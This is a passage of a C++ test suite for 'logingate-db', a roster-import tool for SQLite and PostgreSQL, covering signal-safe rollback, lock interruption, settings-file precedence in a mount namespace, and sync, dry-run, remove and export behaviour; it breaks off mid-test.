// The tool's test build started with LOGINGATE_DB_PAUSE_AT, which stops itself (SIGSTOP) at that
// point of its import: a chosen record, or just before the commit.
class PausedTool
{
public:
    // Returns once the tool has stopped itself, or once QProcess no longer counts it as running;
    // which of the two it was, paused() tells, and a test must ask before it relies on the pause.
    // The variable is set for this one process and not for the test's own environment, where later
    // runs of the tool would inherit it.
    PausedTool(const QStringList &args, const QString &at)
    {
        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
        env.insert(QStringLiteral("LOGINGATE_DB_PAUSE_AT"), at);
        m_process.setProcessEnvironment(env);
        m_process.start(QStringLiteral(LOGINGATE_DB_TESTHOOKS), args);
        EXPECT_TRUE(m_process.waitForStarted());
        // A signal that stops a process is not reported by QProcess, so its state is read from
        // /proc every half millisecond. Waiting for the real stop, and not for a length of time,
        // makes the tests independent of how fast the machine imports.
        while (m_process.state() == QProcess::Running && !stopped())
            QThread::usleep(500);
    }
    ~PausedTool()
    {
        // SIGKILL takes effect on a stopped process too, while SIGTERM would stay pending until
        // somebody continued it. So a test that fails between the pause and resume() leaves no
        // stopped process holding a lock on the database.
        if (m_process.state() != QProcess::NotRunning) {
            ::kill(pid_t(m_process.processId()), SIGKILL);
            m_process.waitForFinished(30000);
        }
    }
    PausedTool(const PausedTool &) = delete;
    PausedTool &operator=(const PausedTool &) = delete;

    bool paused() const { return m_process.state() == QProcess::Running && stopped(); }
    // A signal sent while the tool is stopped stays pending and is delivered once it continues.
    // Tests therefore send the stop signal first and call resume() after it: the tool then meets
    // the signal at the very point where it paused, not some records later.
    void signal(int s) const { ::kill(pid_t(m_process.processId()), s); }
    void resume() const { signal(SIGCONT); }
    ToolRun finish()
    {
        // Waits up to five minutes, generous since it bounds a failure and not a normal run. An
        // end by a signal gives -1, which no expected status equals; a tool that catches the
        // signal and exits with 128 plus its number counts as a normal exit.
        EXPECT_TRUE(m_process.waitForFinished(300000));
        return {m_process.exitStatus() == QProcess::NormalExit ? m_process.exitCode() : -1,
                QString::fromUtf8(m_process.readAllStandardOutput()), QString::fromUtf8(m_process.readAllStandardError())};
    }

private:
    // The state letter of /proc/PID/stat, after the command name in parentheses.
    bool stopped() const
    {
        QFile stat(QStringLiteral("/proc/%1/stat").arg(m_process.processId()));
        if (!stat.open(QIODevice::ReadOnly))
            return false;
        const QByteArray line = stat.readAll();
        // The command name may itself hold brackets and blanks, so the last closing bracket is
        // looked for. In "123 (logingate-db) T 1 ..." it is followed by a blank and then the
        // state, at close + 2. T is the letter for a process that a signal has stopped.
        const qsizetype close = line.lastIndexOf(')');
        return close > 0 && line.mid(close + 2, 1) == "T";
    }
    QProcess m_process;
};

// SIGINT, SIGTERM and SIGHUP, each sent while an import that replaces every record is paused
// at a chosen record, or just before its commit: the import rolls back, says so and exits with
// the signal's status, and the gate's lookup then reads the old contents.
TEST_P(AdminTest, StopSignalsWriteNothing)
{
    // Names every record of oldUsers() with a new number, and one name more. So each kind of
    // change is under way when the stop comes: updates at either end of the table, and an insert
    // whose trace would be a name that did not exist before.
    QByteArray csv = "姓名,学生证号,等级\n";
    for (int i = 0; i < 100000; ++i)
        csv += "u" + QByteArray::number(i) + ",new" + QByteArray::number(i) + ",1\n";
    csv += "fresh,F1,1\n";
    const QString file = writeFile(*fixture, QStringLiteral("u.csv"), csv);
    const QStringList args = {QStringLiteral("import"), file, QStringLiteral("--replace")};
    // Three signals at three depths of the import, and a last one with all rows in and nothing but
    // the commit to come, the latest point at which a stop may still undo everything. What happens
    // from the commit on is the subject of AStopAfterTheCommitBeganIsSaid.
    const std::vector<std::pair<int, QString>> cases = {
        {SIGINT, QStringLiteral("50000")}, {SIGTERM, QStringLiteral("20000")}, {SIGHUP, QStringLiteral("90000")},
        {SIGTERM, QStringLiteral("commit")}};
    for (const auto &[signal, at] : cases) {
        SCOPED_TRACE(QStringLiteral("signal %1 at %2").arg(signal).arg(at).toStdString());
        const auto f = DbFixture::make(GetParam());
        f->exec(oldUsers());
        PausedTool p(args, at);
        ASSERT_TRUE(p.paused());
        // Sent while the tool is stopped and delivered when it resumes, so the stop takes place at
        // the chosen record. The status is the shell's convention for a signal: 128 + 2 = 130 for
        // SIGINT, 143 for SIGTERM, 129 for SIGHUP.
        p.signal(signal);
        p.resume();
        const ToolRun r = p.finish();
        EXPECT_EQ(r.status, 128 + signal) << r.all().toStdString();
        const char *name = signal == SIGINT ? "SIGINT" : signal == SIGTERM ? "SIGTERM" : "SIGHUP";
        EXPECT_TRUE(r.err.endsWith(QStringLiteral("logingate-db import: stopped by %1\nlogingate-db import: nothing was written\n")
                                       .arg(QLatin1StringView(name))))
            << r.err.toStdString();
        // Three samples: an early record, the last one, and the name that the file alone has. The
        // missing journal shows that SQLite's rollback was completed by the tool itself, and not
        // left to the next program that opens the file.
        EXPECT_EQ(lookUp(QStringLiteral("u7")), u"old7");
        EXPECT_EQ(lookUp(QStringLiteral("u99999")), u"old99999");
        EXPECT_EQ(lookUp(QStringLiteral("fresh")), u"(none)");
        if (auto *sqlite = dynamic_cast<SqliteFixture *>(f.get())) {
            EXPECT_FALSE(QFile::exists(sqlite->dbPath() + QStringLiteral("-journal")));
        }
    }
}

std::pair<long, QByteArray> waitingIn(pid_t pid);

// A stop ends a wait for a lock that another connection holds, on either database: the import
// fails with what stopped it, not with the lock's own error once its wait is over.
TEST_P(AdminTest, InterruptEndsAWaitForALock)
{
    init();
    fixture->exec("INSERT INTO user_info VALUES ('old', 'o', 1);");
    // One of the two holds the lock, according to the driver. On PostgreSQL the EXCLUSIVE mode
    // lets others read the table and keeps writers out; on SQLite, BEGIN EXCLUSIVE keeps out
    // readers and writers. Both are taken by a connection other than the import's, without which
    // there would be nothing to wait for.
    std::unique_ptr<PgSession> pgLock;
    sqlite3 *sqliteLock = nullptr;
    const auto *pg = dynamic_cast<PgFixture *>(fixture.get());
    if (pg) {
        pgLock = std::make_unique<PgSession>(pg->role(), pg->password());
        pgLock->exec("BEGIN; LOCK TABLE user_info IN EXCLUSIVE MODE;");
    } else {
        sqlite3_open(QFile::encodeName(static_cast<SqliteFixture *>(fixture.get())->dbPath()).constData(), &sqliteLock);
        ASSERT_EQ(sqlite3_exec(sqliteLock, "BEGIN EXCLUSIVE", nullptr, nullptr, nullptr), SQLITE_OK);
    }
    engine::Database db(engine::resolveAlias(QStringLiteral("book")), engine::Access::ReadWrite);
    // The thread's own ID, taken before the second thread starts: the test thread is the one that
    // will wait, and /proc is asked about it below. The engine runs inside this process here, so
    // there is no tool whose process could be watched instead.
    const auto importer = pid_t(::syscall(SYS_gettid));
    std::thread stopper([&] {
        if (pg) {
            // Until the server shows the import waiting for the lock.
            for (int i = 0; i < 500; ++i) {
                // Asks the server up to 500 times, 20 ms apart, so for about 10 s, whether the
                // import's session waits for a lock. An interrupt before that point would prove
                // nothing about a wait. The session is known by the role and by the engine's
                // application name.
                if (pgAdminExec("SELECT count(*) FROM pg_stat_activity WHERE usename = '" + pg->role()
                                + "' AND application_name = 'logingate' AND wait_event_type = 'Lock'") == "1")
                    break;
                QThread::msleep(20);
            }
        } else {
            // Until the import sleeps between its tries for the lock, within SQLite's wait of
            // connect_timeout, 5 s.
            const auto sleeping = [&] {
                // SQLite has no lock queue to ask: a connection that finds the file locked sleeps
                // and tries again. Finding the thread in a sleeping system call is the sign that
                // it has met the lock. Either call is accepted, since which one is used depends on
                // the C library.
                const long call = waitingIn(importer).first;
                return call == SYS_clock_nanosleep || call == SYS_nanosleep;
            };
            QElapsedTimer waited;
            waited.start();
            while (!sleeping() && waited.elapsed() < 5000)
                QThread::usleep(200);
        }
        // Called from the second thread while the first is inside the engine. It is called even if
        // the wait was not seen in time, so that the import is not left waiting; the messages
        // compared below then decide whether the test passes.
        db.interrupt();
    });
    QString error;
    // The steps of an import through the engine: opened, one record added, applied, committed.
    // Which of them meets the lock differs between the databases, so the try block takes in all
    // four. The 2 in the record is its line in a file that does not exist here.
    try {
        engine::UserImport import(db, engine::ImportMode::Replace);
        import.add({2, "new", "n", 1});
        import.apply();
        import.commit();
    } catch (const engine::Error &e) {
        error = e.message();
    }
    // Joined before the lock is let go, so that `db` and the lock's session are no longer in use
    // by the other thread. PostgreSQL reports the cancellation in its own words, SQLite with
    // "interrupted"; an error about the lock itself would mean that the wait ran out instead.
    stopper.join();
    if (pg)
        EXPECT_TRUE(error.contains(QStringLiteral("canceling statement due to user request"))) << error.toStdString();
    else
        EXPECT_EQ(error, u"interrupted");
    // Closing the connection rolls its transaction back and frees the file, and must come before
    // the lookup, which an exclusive lock would keep out. On PostgreSQL the pointer is still null,
    // and closing null does nothing.
    sqlite3_close(sqliteLock);
    pgLock.reset();
    EXPECT_EQ(lookUp(QStringLiteral("new")), u"(none)");
}

// ---- the settings the desks cannot override

// A SQLite "book" in which alice has the level given, to tell the files apart.
void bookWithAlice(const QString &path, int level)
{
    // Made with SQLite directly, as these databases belong to no fixture: the settings tests place
    // several side by side and point different files at them. The level is the mark by which a
    // lookup's answer tells which of the databases it came from.
    sqlite3 *db = nullptr;
    ASSERT_EQ(sqlite3_open(QFile::encodeName(path).constData(), &db), SQLITE_OK);
    const std::string sql = UserTable + "INSERT INTO user_info VALUES ('alice', 'Pass01', " + std::to_string(level) + ");";
    EXPECT_EQ(sqlite3_exec(db, sql.c_str(), nullptr, nullptr, nullptr), SQLITE_OK) << sqlite3_errmsg(db);
    sqlite3_close(db);
}

// /etc/logingate/aliases.ini, in a mount namespace of the test's own, with and without the lock,
// beside a desk user's ~/.config file and a LOGINGATE_ALIASES: the gate's lookup (the engine in a
// process of its own) and logingate-db read the same file, and the tool names the others.
TEST(SettingsLock, TheSystemFileAloneWhenItSaysSo)
{
    // Everything lies in one temporary folder: `etc` is shown to the programs as /etc/logingate,
    // `home` is the desk user's, and `named` is what LOGINGATE_ALIASES points to. The real /etc of
    // the machine is neither read nor changed, because the replacement is made in a namespace of
    // its own.
    QTemporaryDir dir;
    const QString etc = dir.filePath(QStringLiteral("etc")), home = dir.filePath(QStringLiteral("home"));
    const QString user = home + QStringLiteral("/.config/logingate/aliases.ini"), named = dir.filePath(QStringLiteral("named.ini"));
    const QString system = QStringLiteral("/etc/logingate/aliases.ini");
    ASSERT_TRUE(QDir().mkpath(etc) && QDir().mkpath(QFileInfo(user).absolutePath()));
    const auto write = [](const QString &path, const QString &text) {
        QFile f(path);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
        f.write(text.toUtf8());
    };
    const auto section = [&](const char *db) {
        return QStringLiteral("[book]\ndriver = sqlite\npath = %1\n").arg(dir.filePath(QLatin1StringView(db)));
    };
    // Level 1 for the system's database, 2 for the user's, 3 for the named one. "found 2"
    // therefore means that the lookup went by the user's own file, with no need to ask the program
    // which file it took.
    bookWithAlice(dir.filePath(QStringLiteral("system.db")), 1);
    bookWithAlice(dir.filePath(QStringLiteral("user.db")), 2);
    bookWithAlice(dir.filePath(QStringLiteral("named.db")), 3);
    const QString lock = QStringLiteral("[logingate]\nuser_settings = ignore\n");
    const QString ignored = QStringLiteral(" (ignored: user_settings = ignore in /etc/logingate/aliases.ini)");
    const QString later = QStringLiteral(" (the file above comes first for this user)");
    struct Case
    {
        const char *label;
        QString systemFile;
        bool userFile, namedFile;
        QString found;          // what the lookup of alice says
        QStringList settings;   // the lines the tool begins with
        QString bad = {};       // where there are none: the file's error
    };
    // The cases go through the order of precedence: with the lock, the system file alone; without
    // it, the named file, then the user's, then the system's. The lock works before or after the
    // [book] section. The last two cases are misspelt locks, where refusing everybody is the
    // cautious reading: ignoring the line would let in the settings that it meant to shut out.
    const std::vector<Case> cases = {
        {"locked, with both", lock + section("system.db"), true, true, QStringLiteral("found 1 "),
         {QStringLiteral("settings  %1 (alone: its [logingate] section says user_settings = ignore, so no other settings file counts)").arg(system),
          QStringLiteral("not read  ") + named + ignored, QStringLiteral("not read  ") + user + ignored}},
        {"locked, with the user's file", section("system.db") + lock, true, false, QStringLiteral("found 1 "),
         {QStringLiteral("settings  %1 (alone: its [logingate] section says user_settings = ignore, so no other settings file counts)").arg(system),
          QStringLiteral("not read  ") + user + ignored}},
        {"read, with both", QStringLiteral("[logingate]\nuser_settings = read\n") + section("system.db"), true, true,
         QStringLiteral("found 3 "),
         {QStringLiteral("settings  %1 (named by LOGINGATE_ALIASES)").arg(named), QStringLiteral("not read  ") + user + later,
          QStringLiteral("not read  ") + system + later}},
        {"no section, with the user's file", section("system.db"), true, false, QStringLiteral("found 2 "),
         {QStringLiteral("settings  ") + user, QStringLiteral("not read  ") + system + later}},
        {"no section, alone", section("system.db"), false, false, QStringLiteral("found 1 "), {QStringLiteral("settings  ") + system}},
        // A lock that cannot be read as one locks everyone out rather than no one.
        {"a bad lock", QStringLiteral("[logingate]\nuser_settings = ignored\n") + section("system.db"), true, true,
         QStringLiteral("error "), {},
         QStringLiteral("%1:2: [logingate]: user_settings = \"ignored\" is not read or ignore (did you mean ignore?)").arg(system)},
        {"a mis-cased lock", QStringLiteral("[Logingate]\nuser_settings = ignore\n") + section("system.db"), true, true,
         QStringLiteral("error "), {},
         QStringLiteral("%1:1: section [Logingate]: did you mean [logingate]? section names are case-sensitive").arg(system)},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.label);
        write(etc + QStringLiteral("/aliases.ini"), c.systemFile);
        // Both optional files are removed and written anew as the case asks, since the one before
        // may have left them. XDG_CONFIG_HOME is passed empty so that a value from the test's own
        // surroundings cannot lead the programs away from `home`.
        QFile::remove(user);
        QFile::remove(named);
        if (c.userFile)
            write(user, section("user.db"));
        if (c.namedFile)
            write(named, section("named.db"));
        QStringList environment = {QStringLiteral("HOME=") + home, QStringLiteral("XDG_CONFIG_HOME=")};
        environment << QStringLiteral("LOGINGATE_ALIASES=") + (c.namedFile ? named : QString());
        // Three programs get the same files and environment: the engine's lookup in a process of
        // its own, as the gate does it, then why and check. Agreement among them is the point: a
        // tool that explained another file than the one the gate reads would mislead the
        // administrator.
        const ToolRun probe = withSystemSettings(etc, QStringLiteral(LOGINGATE_LOOKUP_PROBE), {QStringLiteral("alice")}, environment);
        // 77 is the status for "no mount namespace here", which depends on the machine's
        // privileges. On a developer's machine the test is skipped; where CI is set it fails, so
        // that a changed runner cannot switch these cases off unnoticed.
        if (probe.status == 77) {
            if (qEnvironmentVariable("CI") == u"true")
                FAIL() << "CI is set, and no mount namespace can be made: " << probe.err.toStdString();
            GTEST_SKIP() << "no mount namespace can be made here";
        }
        EXPECT_TRUE(probe.out.startsWith(c.found)) << probe.all().toStdString();
        const ToolRun why = withSystemSettings(etc, QStringLiteral(LOGINGATE_DB), {QStringLiteral("why"), QStringLiteral("alice")}, environment);
        const ToolRun check = withSystemSettings(etc, QStringLiteral(LOGINGATE_DB), {QStringLiteral("check")}, environment);
        // An empty list marks the cases in which the system file is refused. The error must then
        // come first from why, and check must add that this file is read by everybody and has to
        // be corrected. No chmod may be suggested: the file was read, and its contents are at
        // fault.
        if (c.settings.isEmpty()) {
            const QString &bad = c.bad;
            EXPECT_TRUE(probe.out.contains(bad)) << probe.out.toStdString();
            EXPECT_EQ(why.status, 1);
            EXPECT_TRUE(why.out.startsWith(QStringLiteral("problem: ") + bad + u'\n')) << why.out.toStdString();
            EXPECT_EQ(check.status, 1);
            EXPECT_TRUE(check.out.contains(QStringLiteral("problem: %1\nhint: %2 is read first by every user, as it may say that no "
                                                          "other settings file counts: correct it")
                                               .arg(bad, system)))
                << check.out.toStdString();
            EXPECT_FALSE(check.out.contains(QStringLiteral("chmod"))) << check.out.toStdString();
            continue;
        }
        EXPECT_EQ(why.status, 0) << why.all().toStdString();
        EXPECT_TRUE(why.out.startsWith(c.settings.join(u'\n') + QStringLiteral("\nalias     book, driver sqlite\n"))) << why.out.toStdString();
        // "found 1 " has its digit at index 6, after five letters and a blank, so mid(6, 1) is the
        // level. In this way the level that why prints is tied to the one that the lookup found.
        EXPECT_TRUE(why.out.contains(QStringLiteral("\nlevel     %1: accepted").arg(c.found.mid(6, 1)))) << why.out.toStdString();
        EXPECT_EQ(check.status, 0) << check.all().toStdString();
        EXPECT_TRUE(check.out.startsWith(c.settings.join(u'\n') + u'\n')) << check.out.toStdString();
    }
    // A desk user who may not enter /etc/logingate is told to open the folder, not the file.
    if (::geteuid() == 0) {
        write(etc + QStringLiteral("/aliases.ini"), section("system.db"));
        // Mode 0700 on the folder that is shown as /etc/logingate, with the file inside still
        // readable. The program runs as user and group 65534 without further groups, which takes
        // root to arrange. Its error is the same "Permission denied" that a closed file gives, so
        // the advice shows whether the tool looked for the real obstacle.
        ASSERT_TRUE(QFile::setPermissions(etc, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
        const ToolRun desk = withSystemSettings(etc, QStringLiteral("setpriv"),
                                                {QStringLiteral("--reuid=65534"), QStringLiteral("--regid=65534"),
                                                 QStringLiteral("--clear-groups"), QStringLiteral(LOGINGATE_DB), QStringLiteral("check")},
                                                {QStringLiteral("HOME=") + home, QStringLiteral("LOGINGATE_ALIASES=")});
        // Opened again before the expectations, since the steps after this block read the file
        // through the same folder, and the temporary directory has to be removed at the end.
        ASSERT_TRUE(QFile::setPermissions(etc, QFile::permissions(etc) | QFile::ReadGroup | QFile::ExeGroup | QFile::ReadOther
                                                  | QFile::ExeOther));
        EXPECT_EQ(desk.status, 1) << desk.all().toStdString();
        EXPECT_TRUE(desk.out.contains(QStringLiteral("problem: cannot read %1: Permission denied\nhint: %1 is read first by every "
                                                     "user, as it may say that no other settings file counts: let every user read "
                                                     "it: the folder /etc/logingate may not be entered by this user (chmod o+x "
                                                     "/etc/logingate)\n").arg(system)))
            << desk.all().toStdString();
        EXPECT_FALSE(desk.out.contains(QStringLiteral("chmod 644"))) << desk.out.toStdString();
    }
    // What a writing command writes to, and says first: the system file's database alone.
    write(etc + QStringLiteral("/aliases.ini"), lock + section("system.db"));
    // LOGINGATE_ALIASES names the user's own file, and that file also lies in its usual place:
    // both ways of choosing other settings are tried at once, against a locked system file. A
    // writing command would do more harm than a lookup if it went by the wrong one.
    write(user, section("user.db"));
    const QString roster = dir.filePath(QStringLiteral("roster.csv"));
    write(roster, QStringLiteral("姓名,学生证号,等级\nbob,Bob-77,5\n"));
    const QStringList environment = {QStringLiteral("HOME=") + home, QStringLiteral("LOGINGATE_ALIASES=") + user};
    const ToolRun import = withSystemSettings(etc, QStringLiteral(LOGINGATE_DB), {QStringLiteral("import"), roster}, environment);
    EXPECT_EQ(import.status, 0) << import.all().toStdString();
    EXPECT_TRUE(import.out.startsWith(QStringLiteral("settings  %1 (alone: ").arg(system))) << import.out.toStdString();
    EXPECT_TRUE(import.out.contains(QStringLiteral("into user_info of SQLite file %1").arg(dir.filePath(QStringLiteral("system.db")))))
        << import.out.toStdString();
    // The lookup closes the circle: bob's level 5 is found through the system file, so the row
    // really went into the database that the tool named on its first lines.
    EXPECT_TRUE(withSystemSettings(etc, QStringLiteral(LOGINGATE_LOOKUP_PROBE), {QStringLiteral("bob")}, environment)
                    .out.startsWith(QStringLiteral("found 5 ")));
}

// A first run, with no settings file anywhere: check, init and import each say to create the
// user's own file, and none sends the administrator to an /etc file that is not there.
TEST(SettingsLock, NoSettingsFileAtAllSaysWhereToCreateOne)
{
    // `etc` is an empty folder and takes the place of /etc/logingate, so that a settings file of
    // the test machine cannot be found. The emptied variables and a home without .config leave
    // nothing anywhere, the state right after an installation.
    QTemporaryDir dir;
    const QString etc = dir.filePath(QStringLiteral("etc")), home = dir.filePath(QStringLiteral("home"));
    ASSERT_TRUE(QDir().mkpath(etc) && QDir().mkpath(home));
    const QString roster = dir.filePath(QStringLiteral("roster.csv"));
    QFile csv(roster);
    ASSERT_TRUE(csv.open(QIODevice::WriteOnly));
    csv.write("姓名,学生证号,等级\nalice,Pass01,1\n");
    csv.close();
    const QStringList environment = {QStringLiteral("HOME=") + home, QStringLiteral("XDG_CONFIG_HOME="),
                                     QStringLiteral("LOGINGATE_ALIASES=")};
    // The prefix is the one difference among the three: check writes its hint as a line of its
    // report, while init and import put their name before it. The advice itself must be the same,
    // so that whichever command is tried first leads on.
    const std::vector<std::pair<QStringList, QString>> commands = {
        {{QStringLiteral("check")}, QStringLiteral("hint: ")},
        {{QStringLiteral("init")}, QStringLiteral("logingate-db init: hint: ")},
        {{QStringLiteral("import"), roster}, QStringLiteral("logingate-db import: hint: ")},
    };
    for (const auto &[args, prefix] : commands) {
        SCOPED_TRACE(args.join(u' ').toStdString());
        const ToolRun r = withSystemSettings(etc, QStringLiteral(LOGINGATE_DB), args, environment);
        if (r.status == 77)
            GTEST_SKIP() << "no mount namespace can be made here";
        EXPECT_EQ(r.status, 1) << r.all().toStdString();
        EXPECT_TRUE(r.all().contains(prefix + QStringLiteral("no settings file exists yet: create "
                                                             "~/.config/logingate/aliases.ini with a [book] section")))
            << r.all().toStdString();
        // These phrases belong to the advice about a system file that is there but faulty. Here
        // there is none, and sending the user to correct it would lead nowhere.
        EXPECT_FALSE(r.all().contains(QStringLiteral("is read first"))) << r.all().toStdString();
        EXPECT_FALSE(r.all().contains(QStringLiteral("correct it"))) << r.all().toStdString();
    }
}

// A user's own file that says user_settings = ignore locks nothing: check says so.
TEST(SettingsLock, OnlyTheSystemFileLocks)
{
    QTemporaryDir dir;
    const QString file = dir.filePath(QStringLiteral("aliases.ini"));
    bookWithAlice(dir.filePath(QStringLiteral("book.db")), 1);
    QFile f(file);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.write("[book]\ndriver = sqlite\npath = book.db\n\n[logingate]\nuser_settings = ignore\n");
    f.close();
    const ToolRun r = tool({QStringLiteral("check")}, {QStringLiteral("LOGINGATE_ALIASES=") + file});
    EXPECT_EQ(r.status, 0) << r.all().toStdString();
    EXPECT_TRUE(r.out.contains(QStringLiteral("\nwarning: %1:6: user_settings = ignore takes effect in /etc/logingate/aliases.ini only: "
                                              "here it changes nothing")
                                   .arg(file)))
        << r.out.toStdString();
}

using Users = std::map<QString, std::pair<QString, QString>>;

// --sync makes the table equal to the file in one transaction, and counts each kind; --dry-run
// says the same of any import, with the first lines of each kind, and writes nothing.
TEST_P(AdminTest, SyncAndDryRun)
{
    init();
    // Against the file below: 'kept' is the same in both, 'changed' differs in its number,
    // 'relevelled' in its level, 'left' and 'graduated' are missing from the file, and 'fresh' is
    // new. So each kind of difference occurs, and the two that count as updates show that either
    // field is enough for one.
    fixture->exec("INSERT INTO user_info VALUES ('kept', 'k', 1), ('changed', 'c', 1), ('left', 'l', 1),"
                  " ('relevelled', 'r', 1), ('graduated', 'g', 4);");
    const Users before = users();
    const QString file = writeFile(*fixture, QStringLiteral("term.csv"),
                                   "姓名,学生证号,等级\nkept,k,1\nchanged,c2,1\nrelevelled,r,2\nfresh,f,3\n");
    const QString dry = QStringLiteral("dry run: 4 row(s) for user_info of ");
    struct Case
    {
        QStringList options;
        int status;
        QStringList said;
    };
    // Three readings of one file. --sync counts all four kinds. --replace has the same new and
    // updated records and says nothing of removal, as it would leave the other two alone. Without
    // an option the three names already there refuse the import, in a dry run too, with the same
    // status 1 as the real one.
    const std::vector<Case> dryRuns = {
        {{QStringLiteral("--sync")}, 0,
         {dry, QStringLiteral(": 1 new, 2 updated, 1 unchanged, 2 to remove\n"), QStringLiteral("\nnew: line 5 \"fresh\"\n"),
          QStringLiteral("\nupdated: line 3 \"changed\", line 4 \"relevelled\"\n"),
          QStringLiteral("\nto remove: \"graduated\", \"left\"\n"), QStringLiteral("\ndry run: nothing was written\n")}},
        {{QStringLiteral("--replace")}, 0,
         {QStringLiteral(": 1 new, 2 updated, 1 unchanged\nnew: line 5 \"fresh\"\n"), QStringLiteral("dry run: nothing was written\n")}},
        // Refused as the import itself would be.
        {{}, 1,
         {QStringLiteral("term.csv: 3 names are already in user_info: line 2 \"kept\", line 3 \"changed\", line 4 \"relevelled\"\n"),
          QStringLiteral("hint: --replace updates their records; --sync makes the table equal to the file"),
          QStringLiteral("nothing was written: 3 names already there (use --replace or --sync)\n")}},
    };
    for (const Case &c : dryRuns) {
        SCOPED_TRACE(c.options.join(u' ').toStdString());
        const ToolRun r = tool(QStringList{QStringLiteral("import"), file, QStringLiteral("--dry-run")} + c.options);
        EXPECT_EQ(r.status, c.status) << r.all().toStdString();
        for (const QString &said : c.said)
            EXPECT_TRUE(r.all().contains(said)) << said.toStdString() << "\n" << r.all().toStdString();
        // Compared with the full contents and not with a count, as a dry run that changed a record
        // would leave their number the same. It also guarantees the next case, and the real sync
        // after the loop, the starting table that their numbers assume.
        EXPECT_EQ(users(), before);
    }

    const ToolRun sync = tool({QStringLiteral("import"), file, QStringLiteral("--sync")});
    EXPECT_EQ(sync.status, 0) << sync.all().toStdString();
    EXPECT_TRUE(sync.out.contains(QStringLiteral("\nimported 4 row(s) into user_info of "))) << sync.out.toStdString();
    EXPECT_TRUE(sync.out.contains(QStringLiteral(": 1 new, 2 updated, 1 unchanged, 2 removed (not in the file)\n")))
        << sync.out.toStdString();
    EXPECT_EQ(users(), (Users{{QStringLiteral("kept"), {QStringLiteral("k"), QStringLiteral("1")}},
                              {QStringLiteral("changed"), {QStringLiteral("c2"), QStringLiteral("1")}},
                              {QStringLiteral("relevelled"), {QStringLiteral("r"), QStringLiteral("2")}},
                              {QStringLiteral("fresh"), {QStringLiteral("f"), QStringLiteral("3")}}}));
    // Again: nothing left to change.
    const ToolRun again = tool({QStringLiteral("import"), file, QStringLiteral("--sync")});
    EXPECT_TRUE(again.out.contains(QStringLiteral(": 0 new, 0 updated, 4 unchanged, 0 removed (not in the file)\n")))
        << again.all().toStdString();
    // Into an empty table, a sync adds every record; a dry run there writes nothing either.
    fixture->exec("DELETE FROM user_info");
    const ToolRun dryEmpty = tool({QStringLiteral("import"), file, QStringLiteral("--sync"), QStringLiteral("--dry-run")});
    EXPECT_TRUE(dryEmpty.out.contains(QStringLiteral(": 4 new, 0 updated, 0 unchanged, 0 to remove\nnew: line 2 \"kept\", "
                                                     "line 3 \"changed\", line 4 \"relevelled\", line 5 \"fresh\"\n")))
        << dryEmpty.all().toStdString();
    EXPECT_TRUE(users().empty());
    EXPECT_EQ(tool({QStringLiteral("import"), file, QStringLiteral("--sync")}).status, 0);
    EXPECT_EQ(users().size(), 4u);
}

// remove takes every name given or none, and names those it does not find.
TEST_P(AdminTest, RemoveIsAllOrNothing)
{
    init();
    // 'stay' is not asked for and must remain whatever happens. 'Lee, Ann' and ' pad' have near
    // misses in the first case below, by letter case and by a leading blank: names are matched
    // exactly, so both of those count as not found.
    fixture->exec("INSERT INTO user_info VALUES ('张三', '1', 1), ('Lee, Ann', '2', 1), (' pad', '3', 1), ('stay', '4', 1);");
    const Users before = users();
    struct Case
    {
        QStringList args;
        int status;
        QString said;
    };
    // In the first case 张三 exists and the other three do not, hence 3 of 4; that one good name
    // must not be removed either. The third and fourth cases run the same command to look for
    // different parts of its message. A dry run with names that all exist succeeds and says "would
    // remove".
    const std::vector<Case> cases = {
        {{QStringLiteral("张三"), QStringLiteral("nobody"), QStringLiteral("pad"), QStringLiteral("lee, ann")}, 1,
         QStringLiteral("3 of the 4 names are not in user_info of ")},
        {{QStringLiteral("nobody")}, 1, QStringLiteral("remove: 1 name is not in user_info of ")},
        {{QStringLiteral("张三"), QStringLiteral("nobody")}, 1, QStringLiteral(": \"nobody\"\n")},
        {{QStringLiteral("张三"), QStringLiteral("nobody")}, 1, QStringLiteral("logingate-db remove: nothing was removed\n")},
        {{QStringLiteral("张三"), QStringLiteral(" pad"), QStringLiteral("--dry-run")}, 0,
         QStringLiteral("dry run: would remove 2 record(s) from user_info of ")},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.args.join(u'|').toStdString());
        const ToolRun r = tool(QStringList{QStringLiteral("remove")} + c.args);
        EXPECT_EQ(r.status, c.status) << r.all().toStdString();
        EXPECT_TRUE(r.all().contains(c.said)) << c.said.toStdString() << "\n" << r.all().toStdString();
        EXPECT_EQ(users(), before);
    }
    // Options and names mixed: --alias with its value comes before the names, and "--" ends the
    // options, after which what follows is taken as a name whatever it looks like. The three
    // records go together and one is left.
    const ToolRun r = tool({QStringLiteral("remove"), QStringLiteral("--alias"), QStringLiteral("book"), QStringLiteral("张三"),
                            QStringLiteral("Lee, Ann"), QStringLiteral("--"), QStringLiteral(" pad")});
    EXPECT_EQ(r.status, 0) << r.all().toStdString();
    EXPECT_TRUE(r.out.contains(QStringLiteral("removed 3 record(s) from user_info of "))) << r.out.toStdString();
    EXPECT_EQ(users(), (Users{{QStringLiteral("stay"), {QStringLiteral("4"), QStringLiteral("1")}}}));
    EXPECT_EQ(lookUp(QStringLiteral("张三")), u"(none)");
}

// export writes a file that import --sync reads back with no change, whatever the names and
// numbers hold; a NULL student number or level stays as it is.
TEST_P(AdminTest, ExportReadsBackWithNoChange)
{
    init();
    // Twelve records that are hard to carry through a file: separators and quotes in either field,
    // a line break, blanks at the ends, a tab and a backslash, empty text, NULL in each of the two
    // columns that allow it, a character that GBK lacks, full-width punctuation, and the largest
    // and smallest 32-bit level.
    fixture->exec("INSERT INTO user_info VALUES ('张三', '20230001', 3), ('Lee, Ann', 'A,7', 2),"
                  " ('say \"hi\"', 'q\"q', 1), ('多行\n名字', 'x\ny', 0), (' pad ', ' 1 ', -1), ('tab\tand\\back', '\\', 5),"
                  " ('empty', '', 1), ('no number', NULL, 1), ('no level', 'n', NULL), ('刘䶮', '7', 1),"
                  " ('semi;colon', ';', 2147483647), ('ｆｕｌｌ，width', '，', -2147483648);");
    const Users before = users();
    for (const char *encoding : {"utf-8", "gb18030"}) {
        SCOPED_TRACE(encoding);
        const QString file = fixture->dir() + QStringLiteral("/export-%1.csv").arg(QLatin1StringView(encoding));
